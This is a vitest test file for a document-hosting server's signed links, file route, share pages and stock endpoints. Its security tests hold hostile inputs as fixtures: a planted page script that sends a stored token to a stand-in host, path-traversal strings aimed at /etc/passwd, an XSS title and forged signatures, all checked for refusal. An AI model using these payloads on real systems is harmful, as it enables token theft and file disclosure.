import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { StandInServer } from './app';
import { DEMO_IDS, logIn, manualClock, testServer } from './test-support';

const clock = manualClock();
let server: StandInServer;
let headers: Record<string, string>;

beforeAll(async () => {
  // The server receives the clock function itself, not a reading of it, so each later advance
  // moves the server's time too. The 600 seconds are the lifetime that the expiry checks below
  // count on.
  server = await testServer({ clock: clock.now, linkLifetimeSeconds: 600 });
  headers = await logIn(server);
});
afterAll(() => server.close());

/**
 * Asserts the 200 itself, so it only suits items that must get a link; tests of refusals call the
 * API directly.
 */
async function signedUrl(contentId: string): Promise<URL> {
  const answer = await server.app.inject({ url: `/api/content/${contentId}/signedurl`, headers });
  expect(answer.statusCode).toBe(200);
  return new URL(answer.json().url);
}

/**
 * Keeps only the path and query, since the injected request needs no host. The login headers are
 * left out on purpose: a file opens by its signature or because it is public. `server` is read at
 * call time, after `beforeAll` has set it.
 */
const fetchUrl = (url: URL, extra: Record<string, string> = {}) =>
  server.app.inject({ url: url.pathname + url.search, headers: extra });

describe('signed links', () => {
  it('point at the file route, carry Expires in whole seconds and open with the right type', async () => {
    for (const [id, type] of [
      [DEMO_IDS.content.annualReport2025, 'application/pdf'],
      [DEMO_IDS.content.image, 'image/png'],
      [DEMO_IDS.content.earningsCall, 'audio/wav'],
      [DEMO_IDS.content.video, 'video/mp4'],
    ] as const) {
      const url = await signedUrl(id);
      expect(url.pathname).toMatch(new RegExp(`^/files/content/${id}/`));
      // The clock counts milliseconds and stands still between advances, so exact equality holds:
      // a reading of 1,000,000 ms gives 1000 + 600 = 1600.
      expect(Number(url.searchParams.get('Expires'))).toBe(clock.now() / 1000 + 600);
      const file = await fetchUrl(url);
      expect(file.statusCode).toBe(200);
      expect(file.headers['content-type']).toContain(type);
    }
  });

  it('are refused with 403 once expired', async () => {
    const url = await signedUrl(DEMO_IDS.content.annualReport2024);
    // Tests both sides of the limit. After 599 seconds one second is left and the link opens; one
    // more makes the time equal to `Expires`, which already counts as expired.
    clock.advance(599);
    expect((await fetchUrl(url)).statusCode).toBe(200);
    clock.advance(1);
    const answer = await fetchUrl(url);
    expect(answer.statusCode).toBe(403);
    expect(answer.json().message).toBeTruthy();
  });

  it('are refused with 403 when forged', async () => {
    const url = await signedUrl(DEMO_IDS.content.annualReport2025);
    // Each entry spoils one thing: the signature's end, a later expiry, another file name, no
    // signature, and an expiry in exponent notation, which a plain number conversion would read as
    // far in the future.
    const forgeries = [
      (u: URL) => u.searchParams.set('Signature', `${u.searchParams.get('Signature')?.slice(0, -2)}AA`),
      (u: URL) => u.searchParams.set('Expires', String(Number(u.searchParams.get('Expires')) + 3600)),
      (u: URL) => {
        // Signature and expiry stay valid here, so a 403 shows that the signature also covers the
        // file name. Were the name absent from the path, nothing would change and the test would
        // fail with 200.
        u.pathname = u.pathname.replace('aldermoor-annual-report-2025.pdf', 'page-1.html');
      },
      (u: URL) => u.searchParams.delete('Signature'),
      (u: URL) => u.searchParams.set('Expires', '1e12'),
    ];
    for (const forge of forgeries) {
      // `URL` objects are mutable, so each forgery gets a fresh copy. On a shared one the changes
      // would pile up, and an earlier forgery could cause the refusal credited to a later one.
      const forged = new URL(url);
      forge(forged);
      expect((await fetchUrl(forged)).statusCode, forged.href).toBe(403);
    }
  });

  it('of the PDF page set name every page and style file, each downloadable', async () => {
    const content = (
      await server.app.inject({ url: `/api/content-feed-profiles/${DEMO_IDS.profile}/content`, headers })
    )
      .json()
      .find((c: { _id: string }) => c._id === DEMO_IDS.content.annualReport2025);
    const answer = await server.app.inject({ url: `/api/content/${content._id}/pdf/signedurls`, headers });
    const entries = answer.json().url as { filename: string; url: string }[];
    // The order matters: pages come first, then style files. The checks below rely on it when they
    // take the first entry as page 1 and the last as CSS.
    expect(entries.map((e) => e.filename)).toEqual([...content.info.pageFileKeys, ...content.info.cssFileKeys]);
    // The document length counts pages only, not style files.
    expect(content.info.documentLength).toBe(content.info.pageFileKeys.length);
    const firstPage = await fetchUrl(new URL(entries[0]?.url ?? ''));
    expect(firstPage.headers['content-type']).toContain('text/html');
    expect(firstPage.body).toContain('data-page-no="1"');
    const css = await fetchUrl(new URL(entries.at(-1)?.url ?? ''));
    expect(css.headers['content-type']).toContain('text/css');
  });

  it('are not given for an item of a non-PDF type as a page set, nor for an unknown item', async () => {
    expect(
      (await server.app.inject({ url: `/api/content/${DEMO_IDS.content.video}/pdf/signedurls`, headers })).statusCode,
    ).toBe(400);
    expect(
      (await server.app.inject({ url: '/api/content/000000000000000000000000/signedurl', headers })).statusCode,
    ).toBe(404);
  });
});

describe('the file route', () => {
  it('answers byte ranges so that media stream', async () => {
    const url = await signedUrl(DEMO_IDS.content.video);
    const whole = await fetchUrl(url);
    const part = await fetchUrl(url, { range: 'bytes=100-199' });
    expect(part.statusCode).toBe(206);
    expect(part.headers['content-range']).toBe(`bytes 100-199/${whole.rawPayload.length}`);
    // A byte range includes its last position while `subarray` excludes its end, so `100-199` is
    // 100 bytes and matches `subarray(100, 200)`.
    expect(part.rawPayload).toEqual(whole.rawPayload.subarray(100, 200));
    // A range without a start asks for the last bytes, here the final ten.
    const tail = await fetchUrl(url, { range: 'bytes=-10' });
    expect(tail.rawPayload).toEqual(whole.rawPayload.subarray(-10));
    // Positions run from 0 to length - 1, so a range starting at the length itself has no byte to
    // give and must answer 416.
    expect((await fetchUrl(url, { range: `bytes=${whole.rawPayload.length}-` })).statusCode).toBe(416);
  });

  it('serves public pictures and pages without a signature', async () => {
    const profile = (await server.app.inject({ url: '/api/users/me', headers })).json().memberships[0]
      .contentFeedProfile;
    const logo = await fetchUrl(new URL(profile.logoS3Url));
    expect(logo.headers['content-type']).toBe('image/png');
    expect(logo.rawPayload.subarray(1, 4).toString()).toBe('PNG');
    const content = (
      await server.app.inject({ url: `/api/content-feed-profiles/${DEMO_IDS.profile}/content`, headers })
    ).json();
    const page = content.find((c: { _id: string }) => c._id === DEMO_IDS.content.investorDay);
    expect(page).toMatchObject({ contentType: 'CONTENT_WEB', cacheable: true });
    const html = await fetchUrl(new URL(page.webUrl));
    expect(html.body).toMatch(/<body>[\s\S]*Investor Day/);
  });

  it('serves pages in a sandbox of their own that no other page may frame, and pictures as they are', async () => {
    const published = await server.admin.publishContent({
      title: 'Hostile page',
      cacheable: false,
      pageBody: '<script>fetch("https://collector.test/?t=" + localStorage.token)</script>',
    });
    const page = await fetchUrl(new URL(String(published.webUrl)));
    expect(page.headers['content-type']).toContain('text/html');
    // Splitting and trimming makes the spacing irrelevant, but the comparison stays exact: an
    // additional directive or sandbox permission fails the test.
    const policy = String(page.headers['content-security-policy'])
      .split(';')
      .map((rule) => rule.trim());
    // Without allow-scripts and allow-same-origin the page can neither run nor reach the app's storage.
    expect(policy).toEqual(['sandbox allow-popups allow-popups-to-escape-sandbox', "frame-ancestors 'none'"]);
    expect(page.headers['x-content-type-options']).toBe('nosniff');

    const picture = await fetchUrl(await signedUrl(DEMO_IDS.content.image));
    expect(picture.headers['content-security-policy']).toBeUndefined();
    expect(picture.headers['x-content-type-options']).toBe('nosniff');
  });

  // An encoded slash does not separate segments for a URL parser, so `..%2f..%2f` is not collapsed
  // beforehand and the route has to deal with it.
  it.each([
    '/files/content/../server-secret',
    '/files/content/%2e%2e/%2e%2e/etc/passwd',
    '/files/..%2f..%2fetc%2fpasswd',
    '/files/pages/.hidden',
    '/files/a/b/c/d',
  ])('never leaves its folder: %s', async (url) => {
    const answer = await server.app.inject({ url });
    expect([403, 404]).toContain(answer.statusCode);
    expect(answer.json().message).toBeTruthy();
  });
});

describe('pages and pictures outside /api', () => {
  it('names the shared item on the share page, escaped', async () => {
    await server.admin.changeContent(DEMO_IDS.content.pressRelease, { title: '<script>alert(1)</script> & Co' });
    const page = await server.app.inject({ url: `/share/contentshare.html?id=${DEMO_IDS.content.pressRelease}` });
    expect(page.headers['content-type']).toContain('text/html');
    expect(page.body).toContain('&#60;script&#62;alert(1)&#60;/script&#62; &#38; Co');
    expect(page.body).not.toContain('<script>');
    expect((await server.app.inject({ url: '/share/contentshare.html?id=nothing' })).statusCode).toBe(404);
  });

  it.each([
    ['enabled', DEMO_IDS.content.annualReport2024, 'Annual Report 2024'],
    ['e-mail only and secure', DEMO_IDS.content.annualReport2025, 'Annual Report 2025'],
  ])('answers an item shared %s with its title and company', async (_, id, title) => {
    const page = await server.app.inject({ url: `/share/contentshare.html?id=${id}` });
    expect(page.statusCode).toBe(200);
    expect(page.body).toContain(`<h1>${title}</h1>`);
    expect(page.body).toContain('Aldermoor Energy');
  });

  it.each([
    ['may not be shared', DEMO_IDS.content.q3Results],
    ['has no share setting', DEMO_IDS.content.capitalMarketsDay],
  ])('answers an item that %s exactly as an unknown id', async (_, id) => {
    const unknown = await server.app.inject({ url: '/share/contentshare.html?id=0123456789abcdef01234567' });
    const page = await server.app.inject({ url: `/share/contentshare.html?id=${id}` });
    expect(unknown.statusCode).toBe(404);
    expect([page.statusCode, page.headers['content-type'], page.body]).toEqual([
      unknown.statusCode,
      unknown.headers['content-type'],
      unknown.body,
    ]);
  });

  it('answers an item as unknown once its share setting is withdrawn', async () => {
    const id = DEMO_IDS.content.sustainabilityReport;
    expect((await server.app.inject({ url: `/share/contentshare.html?id=${id}` })).statusCode).toBe(200);
    await server.admin.changeContent(id, { share: 'SHARE_DISABLED' });
    const page = await server.app.inject({ url: `/share/contentshare.html?id=${id}` });
    expect(page.statusCode).toBe(404);
    expect(page.body).not.toContain('Sustainability');
  });

  it('offers "Open in the app" through the app\'s route by item id', async () => {
    const page = await server.app.inject({ url: `/share/contentshare.html?id=${DEMO_IDS.content.pressRelease}` });
    expect(page.body).toContain(
      `<a class="open" href="/#/app/content/${DEMO_IDS.content.pressRelease}" data-testid="open-in-app">Open in the app</a>`,
    );
  });

  it('draws the street map at the asked size', async () => {
    // The address arrives with `+` for spaces, and the drawing must show it decoded. `667x222` is
    // width by height.
    const map = await server.app.inject({
      url: '/maps/api/staticmap?center=1200+Harbour+Street,Portland,OR&markers=size:mid%7Ccolor:red%7C1200+Harbour+Street,Portland,OR&zoom=14&size=667x222',
    });
    expect(map.headers['content-type']).toContain('image/svg+xml');
    expect(map.body).toContain('width="667" height="222"');
    expect(map.body).toContain('1200 Harbour Street,Portland,OR');
  });
});

describe('stocks', () => {
  it('answers a quote with every member, a market cap and drawn charts for the demo ticker', async () => {
    const quote = (await server.app.inject({ url: '/api/stocks/AMEG', headers })).json();
    for (const member of ['Last', 'Change', 'PercentChange', 'Volume', 'Open', 'High', 'Low']) {
      expect(typeof quote[member], member).toBe('number');
    }
    // Quotes run 15 minutes behind the clock. `slice(11, 16)` cuts hours and minutes from the ISO
    // text, so `2026-01-01T09:30:00.000Z` gives `09:30`.
    const asOf = new Date(clock.now() - 15 * 60_000).toISOString();
    // The date is fixed while the time follows the clock, so advances in earlier tests must not
    // push the delayed time into another UTC day.
    expect(`${quote.Date} ${quote.Time}`).toBe(`12/01/2026 ${asOf.slice(11, 16)} UTC`);
    expect(quote.Low).toBeLessThanOrEqual(Math.min(quote.Open, quote.Last));
    // With the clock unmoved, a second request must repeat the same figures, so they cannot be
    // drawn anew per request.
    expect((await server.app.inject({ url: '/api/stocks/AMEG', headers })).json()).toEqual(quote);
    const cap = (await server.app.inject({ url: '/api/stocks/AMEG/mkcap', headers })).json();
    expect(cap.Value).toBeGreaterThan(1e9);
    for (const id of ['1', '2']) {
      const chart = (await server.app.inject({ url: `/api/stocks/AMEG/chart/${id}`, headers })).json();
      const picture = await fetchUrl(new URL(chart.charturl));
      expect(picture.headers['content-type']).toBe('image/png');
    }
  });

  // Names such as `constructor` and `toString` are inherited by ordinary objects, so a plain
  // lookup by chart id would find something for them instead of answering 404.
  it.each([
    '/api/stocks/NOPE',
    '/api/stocks/NOPE/mkcap',
    '/api/stocks/NOPE/chart/1',
    '/api/stocks/AMEG/chart/3',
    '/api/stocks/AMEG/chart/__proto__',
    '/api/stocks/AMEG/chart/constructor',
    '/api/stocks/AMEG/chart/toString',
    '/api/stocks/AMEG/chart/hasOwnProperty',
  ])('%s answers 404', async (url) => {
    expect((await server.app.inject({ url, headers })).statusCode).toBe(404);
  });
});
